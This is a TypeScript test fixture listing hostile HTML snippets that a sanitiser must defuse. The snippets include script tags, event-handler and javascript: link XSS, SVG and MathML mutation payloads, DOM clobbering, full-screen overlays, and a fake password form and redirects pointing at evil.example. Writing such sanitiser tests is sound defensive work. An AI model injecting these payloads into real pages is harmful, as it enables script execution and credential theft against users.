/**
 * Hostile remote pages: none of them may run anything or pose as the app once
 * placed. The sanitiser itself needs a real browser (the end-to-end tests run
 * this corpus through it); here the second pass alone must hold.
 */
export const HOSTILE: Array<[string, string]> = [
  ["script", "<script>window.__ran = 1</script><p>x</p>"],
  ["event attribute", '<img src="x" onerror="window.__ran = 1"><p onmouseover="window.__ran=1">x</p>'],
  ["javascript link", '<a href="javascript:window.__ran=1">x</a><a href=" JaVaScRiPt:alert(1)">y</a>'],
  ["data link", '<a href="data:text/html,<script>alert(1)</script>">x</a>'],
  [
    "svg",
    '<svg onload="window.__ran=1"><script>window.__ran=1</script><a xlink:href="javascript:1">x</a></svg>',
  ],
  [
    "mathml",
    '<math><mtext><table><mglyph><style><img src=x onerror="window.__ran=1"></style></mglyph></table></mtext></math>',
  ],
  ["overlay take-over", '<div id="LoadingOther" hidden>fake</div><div id="items_Container">x</div>'],
  ["fixed layer", '<div style="position:fixed; inset:0; z-index:99999; background:#fff">Sign in</div>'],
  [
    "form",
    '<form action="https://evil.example/"><input name="password" type="password"><button>Go</button></form>',
  ],
  ["named element", '<img name="getElementById"><a name="cookie">x</a>'],
  ["frame", '<iframe src="https://evil.example/"></iframe><object data="x"></object><embed src="x">'],
  [
    "base and meta",
    '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example/">',
  ],
];
